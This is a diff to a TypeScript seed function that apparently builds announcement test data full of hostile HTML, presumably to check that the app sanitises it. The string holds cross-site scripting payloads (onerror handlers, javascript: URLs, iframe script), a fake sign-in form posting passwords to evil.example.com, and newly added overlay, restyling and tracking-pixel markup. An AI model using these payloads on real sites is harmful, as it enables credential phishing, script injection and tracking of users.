@@ -69,7 +69,12 @@ export function seedAnnouncements(now: Date, readerIds: number[]): AnnouncementR
         '<img src="x" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">Policy archive</a>' +
         '<svg><image href="x" onerror="window.__pwned=1"></image></svg>' +
         '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><object data="javascript:window.__pwned=1"></object>' +
-        '<form action="https://evil.example.com/steal"><input name="password"><button>Sign in again</button></form>',
+        '<form action="https://evil.example.com/steal"><input name="password"><button>Sign in again</button></form>' +
+        // A style sheet that restyles the app, an overlay with fake text, pictures from a foreign host.
+        '<style>ion-toolbar { --background: #ff0000 } ion-content { --background: #ff0000 }</style>' +
+        '<div style="position: fixed; inset: 0; z-index: 99999; background: #ffffff">Your session expired</div>' +
+        '<img src="https://tracker.example.net/pixel.png" alt="">' +
+        '<p style="background-image: url(https://tracker.example.net/bg.png)">End of notice.</p>',
       null,
       day(-1),
       null,
